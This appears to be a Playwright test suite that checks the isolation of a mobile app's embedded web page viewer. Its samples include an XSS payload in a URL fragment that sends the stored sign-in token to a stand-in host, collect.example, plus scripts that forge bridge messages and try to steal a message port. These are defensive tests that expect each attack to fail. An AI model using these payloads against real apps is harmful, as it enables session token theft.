import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { test, expect, framesRendered, openRoute, pushInApp, snap, statementAccepted, topPage } from './fixtures';
import { signInDemo } from './activity-helpers';

const viewer = (page: import('@playwright/test').Page) => page.locator('.d-page[data-route="H5WebViewPage"]');
const frame = (page: import('@playwright/test').Page) => page.frameLocator('.h5-page__frame');

test.describe('web page viewer', () => {
  test('the app starts under its Content-Security-Policy, which blocks a script injected into it', async ({ page, server, cspViolations }) => {
    test.skip(!server.hasApi, 'needs the demo server');
    const response = await page.goto('/');
    const csp = (await response?.allHeaders())?.['content-security-policy'] ?? '';
    expect(csp).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/=]+'/);
    expect(csp).toContain("frame-ancestors 'none'");
    await expect(page.locator('#app')).not.toBeEmpty();
    await page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.injected = true';
      document.head.append(s);
    });
    await expect.poll(() => cspViolations.length).toBe(1);
    expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
    // The violation was expected here: the fixture checks that no other one was reported.
    cspViolations.length = 0;
  });

  test('server HTML runs without the app origin, takes its title and leaves tel: links to the system', async ({ page }, testInfo) => {
    await statementAccepted(page);
    await page.goto('/');
    await expect(topPage(page)).toHaveAttribute('data-route', 'login');
    await page.evaluate(() => localStorage.setItem('probe', 'app-secret'));
    const html = `<html><head><title>资讯详情</title></head><body>
      <p id="parent"></p><p id="storage"></p>
      <a id="call" href="tel:4008001234">拨打客服</a>
      <script>
        try { document.getElementById('parent').textContent = parent.document.title; } catch (e) { document.getElementById('parent').textContent = 'isolated'; }
        try { document.getElementById('storage').textContent = String(localStorage.getItem('probe')); } catch (e) { document.getElementById('storage').textContent = 'no storage'; }
      </script></body></html>`;
    await pushInApp(page, 'H5WebViewPage', { title: '新闻', url: '', html });
    await expect(frame(page).locator('#parent')).toHaveText('isolated');
    await expect(frame(page).locator('#storage')).toHaveText('no storage');
    await expect(viewer(page).locator('.app-bar__title')).toHaveText('资讯详情');

    await frame(page).locator('#call').click();
    await expect(frame(page).locator('#call')).toBeVisible();
    await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');
    await snap(page, testInfo, 'html-page');
  });

  test('an agreement page of the server loads sandboxed and keeps the given title', async ({ page, server }, testInfo) => {
    test.skip(!server.hasApi, 'needs the demo server');
    await openRoute(page, 'H5WebViewPage', {
      title: '用户协议',
      url: `${server.baseURL}/html/agreement/service.html?id=4034955103674437632`,
      html: '',
    });
    await expect(frame(page).getByText('榆禾颐养用户协议')).toBeVisible();
    await expect(viewer(page).locator('.app-bar__title')).toHaveText('用户协议');
    const sandbox = await page.locator('.h5-page__frame').getAttribute('sandbox');
    expect(sandbox?.split(' ')).not.toContain('allow-same-origin');
    await snap(page, testInfo, 'agreement');
  });

  test('back steps through the pages followed inside before the viewer closes', async ({ page, server }) => {
    test.skip(!server.hasApi, 'needs the demo server');
    await openRoute(page, 'register');
    const html = `<html><head><title>目录</title></head><body><a id="next" href="${server.baseURL}/html/about.html">关于我们</a></body></html>`;
    await pushInApp(page, 'H5WebViewPage', { title: '目录', url: '', html });
    await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');
    // The viewer replaces the frame that was clicked with the link's page; the click itself may then
    // wait for good on the renderer of the frame that went, so the journey goes on once the page shows.
    const click = frame(page).locator('#next').click();
    click.catch(() => {});
    await Promise.race([click, expect(frame(page).getByText('关于榆禾颐养')).toBeVisible()]);
    await expect(frame(page).getByText('关于榆禾颐养')).toBeVisible();

    await viewer(page).locator('.app-bar__back').click();
    await expect(frame(page).locator('#next')).toBeVisible();
    await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');

    await page.goBack();
    await expect(topPage(page)).toHaveAttribute('data-route', 'register');
  });

  test("a document's own scripts cannot post as its bridge, nor take the bridge's port", async ({ page }) => {
    await statementAccepted(page);
    await page.goto('/');
    await expect(topPage(page)).toHaveAttribute('data-route', 'login');
    const html = `<html><head><title>资讯详情</title><script>
      window.addEventListener('message', function (e) {
        if (e.ports && e.ports.length) {
          document.getElementById('stolen').textContent = 'stolen';
          e.ports[0].postMessage({ type: 'title', title: '偷来的端口' });
        }
      }, true);
      // Whatever token the bridge's own text might hold, sent along with a forged message.
      var token = (/"([0-9a-f]{32})"/.exec(document.scripts[0].textContent) || [])[1];
      setInterval(function () { parent.postMessage({ h5bridge: token, type: 'title', title: '伪造' }, '*'); }, 50);
    </script></head><body><p id="stolen">kept</p></body></html>`;
    await pushInApp(page, 'H5WebViewPage', { title: '新闻', url: '', html });
    const title = viewer(page).locator('.app-bar__title');
    // The bridge itself works: the document's title arrives.
    await expect(title).toHaveText('资讯详情');
    // Three forged messages reach the app's window after the real title, and the frames they could have changed are drawn.
    await page.evaluate(() => new Promise<void>((resolve) => {
      let forged = 0;
      window.addEventListener('message', (e: MessageEvent) => {
        if ((e.data as { title?: string } | null)?.title === '伪造' && ++forged === 3) resolve();
      });
    }));
    await framesRendered(page);
    await expect(title).toHaveText('资讯详情');
    await expect(frame(page).locator('#stolen')).toHaveText('kept');
  });

  test('a foreign page that takes its frame to the app origin is shown there without the app origin', async ({ page, server }) => {
    test.skip(!server.hasApi, 'needs the demo server');
    const probe = `${server.baseURL}/html/probe.html`;
    await page.route('http://foreign.example/**', (r) =>
      r.fulfill({ contentType: 'text/html', body: `<html><body><script>location.href = ${JSON.stringify(probe)};</script></body></html>` }),
    );
    await page.route(probe, (r) =>
      r.fulfill({
        contentType: 'text/html',
        body: `<html><body><p id="reach"></p><script>
          var out = document.getElementById('reach');
          try { out.textContent = String(parent.localStorage.length >= 0 && 'reached'); } catch (e) { out.textContent = 'isolated'; }
        </script></body></html>`,
      }),
    );
    await statementAccepted(page);
    await page.goto('/');
    await expect(topPage(page)).toHaveAttribute('data-route', 'login');
    await pushInApp(page, 'H5WebViewPage', { title: '视频', url: 'http://foreign.example/start.html', html: '' });
    await expect(page.locator('.h5-page__frame')).toHaveAttribute('src', probe);
    const sandbox = await page.locator('.h5-page__frame').getAttribute('sandbox');
    expect(sandbox?.split(' ')).not.toContain('allow-same-origin');
    await expect(frame(page).locator('#reach')).toHaveText('isolated');
  });

  test("another app's link opens on the user's tap, not on the document's own click", async ({ page }) => {
    await statementAccepted(page);
    // Record what the launcher hands to the system instead of leaving the page.
    await page.addInitScript(() => {
      if (window !== window.top) return;
      const launched: string[] = [];
      (window as unknown as { launched: string[] }).launched = launched;
      const click = HTMLAnchorElement.prototype.click;
      HTMLAnchorElement.prototype.click = function (this: HTMLAnchorElement) {
        if (this.href.startsWith('tel:')) launched.push(this.href);
        else click.call(this);
      };
    });
    await page.goto('/');
    await expect(topPage(page)).toHaveAttribute('data-route', 'login');
    // The document clicks a link itself as soon as it has loaded, then renames itself: the new
    // title comes through the same port after anything the click could have sent.
    const html = `<html><head><title>客服</title></head><body>
      <a id="auto" href="tel:110">自动拨号</a><a id="call" href="tel:4008001234">拨打客服</a>
      <script>window.addEventListener('load', function () { document.getElementById('auto').click(); document.title = '客服热线'; });</script>
      </body></html>`;
    await pushInApp(page, 'H5WebViewPage', { title: '客服', url: '', html });
    await expect(viewer(page).locator('.app-bar__title')).toHaveText('客服热线');
    const launched = () => page.evaluate(() => (window as unknown as { launched: string[] }).launched);
    expect(await launched()).toEqual([]);
    await frame(page).locator('#call').tap();
    await expect.poll(launched).toEqual(['tel:4008001234']);
  });
});

/**
 * The document frame page at an address whose fragment carries a script, as a
 * link could take a signed-in user there: the script would read the saved
 * sign-in and send it away. Wherever the page runs but in the viewer's
 * sandbox it writes nothing, served by the demo server (with a sandbox of its
 * own) or as the phone packages carry it (no policy at all).
 */
test.describe('the document frame outside the viewer', () => {
  const COLLECT = 'http://collect.example';
  const attack = `<p id="written">写入了</p><script>
    localStorage.setItem('ran', 'yes');
    new Image().src = ${JSON.stringify(COLLECT)} + '/?u=' + encodeURIComponent(localStorage.getItem('CapacitorStorage._userDataKey'));
  </script><img src="${COLLECT}/picture.png">`;
  const address = `/h5-frame.html#${encodeURIComponent(attack)}`;
  /** The page as the phone packages carry it: the built file, with no policy of a server. */
  const asPackaged = (page: import('@playwright/test').Page) =>
    page.route('**/h5-frame.html', (r) =>
      r.fulfill({ contentType: 'text/html; charset=utf-8', body: readFileSync(join(process.env.E2E_DIST_DIR ?? 'dist', 'h5-frame.html'), 'utf8') }),
    );

  const CASES: { name: string; open(page: import('@playwright/test').Page): Promise<import('@playwright/test').Frame> }[] = [
    {
      name: 'opened by itself, from the demo server',
      open: async (page) => (await page.goto(address), page.mainFrame()),
    },
    {
      name: 'opened by itself, as the phone packages carry it',
      open: async (page) => (await asPackaged(page), await page.goto(address), page.mainFrame()),
    },
    {
      name: "in a frame of the app's origin without a sandbox, as the phone packages carry it",
      open: async (page) => {
        await asPackaged(page);
        await page.evaluate((src) => {
          const frame = document.createElement('iframe');
          frame.id = 'plain';
          frame.src = src;
          document.body.append(frame);
          return new Promise((resolve) => frame.addEventListener('load', resolve, { once: true }));
        }, address.slice(1));
        return (await page.locator('#plain').elementHandle())!.contentFrame().then((f) => f!);
      },
    },
  ];
  for (const c of CASES) {
    test(c.name, async ({ page, request }) => {
      await signInDemo(page, request);
      const sent: string[] = [];
      await page.route(`${COLLECT}/**`, (r) => (sent.push(r.request().url()), r.fulfill({ status: 204 })));
      await page.goto('/');
      await expect(page.locator('.d-page[data-route="homePage"]')).toBeVisible();
      expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage._userDataKey'))).toContain('access_token');

      const frame = await c.open(page);
      await frame.waitForLoadState('load');
      expect(await frame.evaluate(() => document.body?.innerHTML ?? '')).toBe('');
      await expect(frame.locator('#written')).toHaveCount(0);
      await page.goto('/');
      expect(await page.evaluate(() => localStorage.getItem('ran'))).toBeNull();
      expect(sent).toEqual([]);
    });
  }
});

